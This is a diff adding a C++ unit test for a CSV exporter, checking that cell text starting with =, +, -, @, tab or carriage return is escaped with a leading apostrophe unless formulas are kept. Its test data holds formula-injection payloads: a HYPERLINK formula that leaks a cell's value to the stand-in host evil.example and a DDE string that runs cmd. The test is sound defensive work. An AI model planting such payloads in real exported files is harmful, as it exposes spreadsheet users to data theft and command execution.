@@ -66,6 +66,35 @@ TEST_F(CsvOutput, QuotesOnlyFieldsThatNeedIt) {
             "1250000\r\n");
 }
 
+TEST_F(CsvOutput, LabelsASpreadsheetWouldRunAreWrittenAsText) {
+  struct Case {
+    const char* text;
+    const char* guarded;  // by default
+    const char* kept;     // with formulas=keep
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A3,\"Details\")",
+       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\"",
+       "\"=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"Details\"\")\""},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0"},
+      {"-2+3 apples", "'-2+3 apples", "-2+3 apples"},
+      {"--5", "'--5", "--5"},
+      {"@SUM(A1:A2)", "'@SUM(A1:A2)", "@SUM(A1:A2)"},
+      {"\t=1", "'\t=1", "\t=1"},
+      {"\r=1", "\"'\r=1\"", "\"\r=1\""},
+      // Numbers are never touched, nor a formula character later in a label.
+      {"-42", "-42", "-42"},
+      {"+5", "5", "5"},
+      {"a=b", "a=b", "a=b"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.text);
+    const std::string document = DocBuilder().Text(c.text).Hnl().Build();
+    EXPECT_EQ(Convert(document), std::string(c.guarded) + "\r\n");
+    EXPECT_EQ(Convert(document, "c;formulas=keep"), std::string(c.kept) + "\r\n");
+  }
+}
+
 TEST_F(CsvOutput, AnEmptyDocumentIsAnEmptyFile) {
   testing::WriteFile(output, "the previous output");
   EXPECT_EQ(Convert(""), "");
